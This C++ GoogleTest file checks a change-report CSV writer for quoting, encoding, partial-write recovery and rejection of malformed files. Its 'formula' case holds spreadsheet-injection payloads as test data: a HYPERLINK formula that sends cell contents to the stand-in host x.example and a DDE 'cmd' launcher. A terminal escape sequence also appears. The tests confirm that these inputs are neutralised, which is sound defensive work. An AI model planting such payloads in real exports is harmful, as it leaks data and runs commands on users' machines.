#include "common/ChangeReport.h"

#include "support/QtPrinters.h"

#include <QDir>
#include <QFile>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <gtest/gtest.h>

using namespace zelvaro;

namespace {

// What a report holds is what an auditor reads in a spreadsheet: every value
// must come back exactly, whatever it contains.
TEST(ChangeReport, ReportsRoundTripEveryValueAsRfc4180)
{
    const struct {
        const char* name;
        QString oldValue;
        QString newValue;
        QByteArray line; // the record as written
    } cases[] = {
        {"plain", "UN3082", "UN1993", "U4CDMSDOT,P1,CDDOTTXT,UN3082,UN1993,changed,\r\n"},
        {"comma", "A, B", "A", "U4CDMSDOT,P1,CDDOTTXT,\"A, B\",A,changed,\r\n"},
        {"quote", "2.5\" NOZZLE", "", "U4CDMSDOT,P1,CDDOTTXT,\"2.5\"\" NOZZLE\",,changed,\r\n"},
        // No control character reaches a report (a terminal obeys ESC; a
        // line break would make a line of its own): each shows as U+FFFD.
        {"line break", "A\r\nB", "A B",
         "U4CDMSDOT,P1,CDDOTTXT,A\xEF\xBF\xBD\xEF\xBF\xBD"
         "B,A B,changed,\r\n"},
        {"escape", "A\x1b[2JB", "C\tD",
         "U4CDMSDOT,P1,CDDOTTXT,A\xEF\xBF\xBD[2JB,C\tD,changed,\r\n"},
        // What a spreadsheet would run is written with an apostrophe first,
        // read back without it.
        {"formula", "=HYPERLINK(\"http://x.example/?\"&A2,\"x\")", "+cmd|' /C calc'!A0",
         "U4CDMSDOT,P1,CDDOTTXT,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2,\"\"x\"\")\","
         "'+cmd|' /C calc'!A0,changed,\r\n"},
        {"formula-like", "@SUM(1,2)", "-1+2",
         "U4CDMSDOT,P1,CDDOTTXT,\"'@SUM(1,2)\",'-1+2,changed,\r\n"},
        {"an apostrophe of its own", "'=A1", "'plain",
         "U4CDMSDOT,P1,CDDOTTXT,''=A1,'plain,changed,\r\n"},
        {"non-ASCII", "Bio Grün", "Bio Grüne €",
         "U4CDMSDOT,P1,CDDOTTXT,Bio Grün,Bio Grüne €,changed,\r\n"},
        {"non-ASCII quoted", "Grün, 5\" Düse", "",
         "U4CDMSDOT,P1,CDDOTTXT,\"Grün, 5\"\" Düse\",,changed,\r\n"},
        {"trailing blanks dropped", "ABC   ", " ABD  ",
         "U4CDMSDOT,P1,CDDOTTXT,ABC, ABD,changed,\r\n"},
        // Long values are narrowed in blocks: what needs quotes or UTF-8
        // may come after whole blocks of plain text.
        {"long, comma late", "UN1993 FLAMMABLE LIQUIDS N.O.S., 3, PG III",
         "UN1993 FLAMMABLE LIQUIDS N.O.S. 3 PG III",
         "U4CDMSDOT,P1,CDDOTTXT,\"UN1993 FLAMMABLE LIQUIDS N.O.S., 3, PG III\","
         "UN1993 FLAMMABLE LIQUIDS N.O.S. 3 PG III,changed,\r\n"},
        {"long, quote and non-ASCII late", "NOT REGULATED 2.5 GAL JUG \"BLUE\"",
         "NOT REGULATED 2.5 GAL JUG BLAU GRÜN",
         "U4CDMSDOT,P1,CDDOTTXT,\"NOT REGULATED 2.5 GAL JUG \"\"BLUE\"\"\","
         "NOT REGULATED 2.5 GAL JUG BLAU GRÜN,changed,\r\n"},
        // A comma first, then what a quoted field still has to escape.
        {"comma, then a quote", "UN1993, FLAMMABLE LIQUIDS \"ACETONE\", 3",
         "UN1993, FLAMMABLE LIQUIDS, 3\nPG II",
         "U4CDMSDOT,P1,CDDOTTXT,\"UN1993, FLAMMABLE LIQUIDS \"\"ACETONE\"\", 3\","
         "\"UN1993, FLAMMABLE LIQUIDS, 3\xEF\xBF\xBDPG II\",changed,\r\n"},
        {"comma, then non-ASCII", "UN3082, UMWELTGEFÄHRDENDER STOFF, 9", "",
         "U4CDMSDOT,P1,CDDOTTXT,\"UN3082, UMWELTGEFÄHRDENDER STOFF, 9\",,changed,\r\n"},
    };
    QTemporaryDir dir;
    for (const auto& c : cases) {
        ChangeReport log;
        log.recordChanged(u"U4CDMSDOT", u"P1   ", u"CDDOTTXT", c.oldValue, c.newValue);
        ASSERT_EQ(log.changedRows(), 1) << c.name;
        // UTF-8 with its mark, so that Excel reads "Métrix" as such.
        EXPECT_EQ(log.csv(), "\xEF\xBB\xBFtable,key,column,old,new,kind,cut\r\n" + c.line)
            << c.name;

        QString error;
        ASSERT_TRUE(log.write(dir.filePath("changes"), "r.csv", &error)) << error.toStdString();
        std::vector<ChangeReport::Change> back;
        ASSERT_TRUE(ChangeReport::read(dir.filePath("changes/r.csv"), &back, &error))
            << error.toStdString();
        ASSERT_EQ(back.size(), 1u) << c.name;
        EXPECT_EQ(back[0].key, "P1") << c.name;
        EXPECT_EQ(back[0].oldValue, log.changes()[0].oldValue) << c.name;
        EXPECT_EQ(back[0].newValue, log.changes()[0].newValue) << c.name;
        // Shown as stored (but for control characters).
        if (!c.oldValue.contains(QRegularExpression("[\\x00-\\x08\\x0a-\\x1f]")))
            EXPECT_EQ(back[0].oldValue, c.oldValue.trimmed()) << c.name;
    }
}

TEST(ChangeReport, CountsChangedRowsNotColumnsAndSkipsEqualValues)
{
    ChangeReport log;
    log.recordChanged(u"U4ITMMR", u"I1", u"IMEPA", u"123-45",
                      u"123-45   "); // equal as the host compares
    EXPECT_EQ(log.changedRows(), 0);
    log.recordChanged(u"U4ITMMR", u"I1", u"IMEPA", u"123-45", u"123-46");
    log.recordChanged(u"U4ITMMR", u"I1", u"IMDESC", u"A", u"B");
    log.recordChanged(u"U4ITHZD", u"I1", u"HZLINE1", u"A", u"B"); // same key, another table
    EXPECT_EQ(log.changedRows(), 2);
    EXPECT_EQ(log.changes().size(), 3u);
}

TEST(ChangeReport, NamesItsFileByTheStartAndRefusesWhatIsNotAReport)
{
    const QDateTime start(QDate(2026, 12, 11), QTime(2, 5, 9));
    EXPECT_EQ(ChangeReport::fileName(start, false), "20261211-020509.csv");
    EXPECT_EQ(ChangeReport::fileName(start, true), "20261211-020509-dry-run.csv");

    QTemporaryDir dir;
    const struct {
        const char* name;
        QByteArray bytes;
    } bad[] = {{"another header", "a,b,c\r\n"},
               {"short record", "table,key,column,old,new,kind,cut\r\nT,K,C,O,N,changed\r\n"},
               {"unknown kind", "table,key,column,old,new,kind,cut\r\nT,K,C,O,N,moved,\r\n"},
               {"open quote", "table,key,column,old,new\r\nT,K,C,\"O,N\r\n"},
               {"a cut last line", "table,key,column,old,new,kind,cut\r\nT,K,C,O,N,chan"}};
    for (const auto& b : bad) {
        QFile f(dir.filePath("x.csv"));
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(b.bytes);
        f.close();
        std::vector<ChangeReport::Change> back;
        QString error;
        EXPECT_FALSE(ChangeReport::read(f.fileName(), &back, &error)) << b.name;
        EXPECT_TRUE(error.contains("is not a change report")) << b.name << error.toStdString();
    }
    // A folder that cannot be made is said with the file system's reason.
    QFile plain(dir.filePath("plain"));
    ASSERT_TRUE(plain.open(QIODevice::WriteOnly));
    plain.close();
    ChangeReport empty;
    QString error;
    EXPECT_FALSE(empty.write(dir.filePath("plain/changes"), "r.csv", &error));
    EXPECT_TRUE(error.endsWith(": Not a directory")) << error.toStdString();
    ASSERT_TRUE(empty.write(dir.path(), "empty.csv", &error));
    std::vector<ChangeReport::Change> back{{}};
    EXPECT_TRUE(ChangeReport::read(dir.filePath("empty.csv"), &back, &error))
        << error.toStdString();
    EXPECT_TRUE(back.empty());
}

// A run writes its report as it goes, under a name that says it is
// unfinished: a run killed on the way leaves what it changed so far, and the
// finished report is exactly the whole one.
TEST(ChangeReport, IsWrittenAsTheRunGoesAndRenamedWhenWhole)
{
    QTemporaryDir dir;
    const QString folder = dir.filePath("changes");
    ChangeReport report;
    QString error;
    ASSERT_TRUE(report.begin(folder, "20261211-020509.csv", &error)) << error.toStdString();
    const QString unfinished = QDir(folder).filePath("20261211-020509.unfinished.csv");
    for (int i = 0; i < 100; ++i)
        report.recordChanged(u"U4ITMMR", QString("I%1").arg(i), u"IMASUB", u"", u"1-1");
    // What a kill now would leave: all but the last few dozen lines.
    std::vector<ChangeReport::Change> soFar;
    ASSERT_TRUE(ChangeReport::read(unfinished, &soFar, &error, true)) << error.toStdString();
    EXPECT_GE(soFar.size(), 64u);
    EXPECT_EQ(ChangeReport::freeName(folder, "20261211-020509.csv"), "20261211-020509-2.csv");

    ASSERT_TRUE(report.finish(&error)) << error.toStdString();
    EXPECT_FALSE(QFile::exists(unfinished));
    QFile whole(report.path());
    ASSERT_TRUE(whole.open(QIODevice::ReadOnly));
    EXPECT_EQ(whole.readAll(), report.csv());
}

// The run keeps no copy of the lines its file holds: when the finished
// report cannot take its name, no line is lost (the unfinished file stays,
// and the whole text is read back from it).
TEST(ChangeReport, ReportThatCannotTakeItsNameKeepsEveryLine)
{
    QTemporaryDir dir;
    const QString folder = dir.filePath("changes");
    ChangeReport report;
    QString error;
    ASSERT_TRUE(report.begin(folder, "20261211-020509.csv", &error)) << error.toStdString();
    ASSERT_TRUE(QDir(folder).mkdir("20261211-020509.csv")); // the name is taken by a folder
    for (int i = 0; i < 100; ++i)
        report.recordChanged(u"U4ITMMR", QString("I%1").arg(i), u"IMASUB", u"", u"1-1");
    EXPECT_FALSE(report.finish(&error));
    EXPECT_TRUE(error.contains("20261211-020509.csv")) << error.toStdString();
    std::vector<ChangeReport::Change> kept;
    ASSERT_TRUE(ChangeReport::read(QDir(folder).filePath("20261211-020509.unfinished.csv"), &kept,
                                   &error, true))
        << error.toStdString();
    EXPECT_EQ(kept.size(), 100u);
    EXPECT_EQ(report.changes().size(), 100u);
    EXPECT_EQ(report.changes(99)[0].key, "I99");
    EXPECT_EQ(report.changedRows(), 100);
}

TEST(ChangeReport, CountsRowsByTableAndKindAndReadsOldReports)
{
    ChangeReport r;
    r.recordAdded(u"U4ITHZD", u"I1", u"HZPROD", u"I1");
    r.recordAdded(u"U4ITHZD", u"I1", u"HZDS1", u"TEXT");
    r.recordChanged(u"U4ITHZD", u"I1", u"HZCLAS", u"", u"CLASS 9"); // added, then changed: added
    r.recordChanged(u"U4ITHZD", u"I2", u"HZDS1", u"A", u"B");
    r.recordNote(u"U4ITHZD", u"I3", u"HZDS3", u"CUT TEXT", u"WHOLE TEXT THAT DID NOT FIT");
    r.recordChanged(u"U4ITMMR", u"I2", u"IMASUB", u"1", u"2");
    EXPECT_EQ(r.rows("U4ITHZD", ChangeReport::Kind::Added), 1);
    EXPECT_EQ(r.rows("U4ITHZD", ChangeReport::Kind::Changed), 1);
    EXPECT_EQ(r.rows("U4ITMMR", ChangeReport::Kind::Changed), 1);
    EXPECT_EQ(r.changedRows(), 3); // a note changes nothing

    QTemporaryDir dir;
    QString error;
    ASSERT_TRUE(r.write(dir.path(), "r.csv", &error));
    std::vector<ChangeReport::Change> back;
    ASSERT_TRUE(ChangeReport::read(dir.filePath("r.csv"), &back, &error));
    EXPECT_EQ(ChangeReport::changedRowsOf(back), 3);
    EXPECT_EQ(ChangeReport::rowsOf(back, "U4ITHZD", ChangeReport::Kind::Added), 1);
    EXPECT_EQ(back[4].kind, ChangeReport::Kind::Note);
    EXPECT_EQ(back[4].cut, "WHOLE TEXT THAT DID NOT FIT");

    // A report of five columns, as written before kinds and cuts.
    QFile old(dir.filePath("old.csv"));
    ASSERT_TRUE(old.open(QIODevice::WriteOnly));
    old.write("table,key,column,old,new\r\nU4ITMMR,I1,IMASUB,1,2\r\n");
    old.close();
    ASSERT_TRUE(ChangeReport::read(old.fileName(), &back, &error)) << error.toStdString();
    ASSERT_EQ(back.size(), 1u);
    EXPECT_EQ(back[0].kind, ChangeReport::Kind::Changed);
}

} // namespace
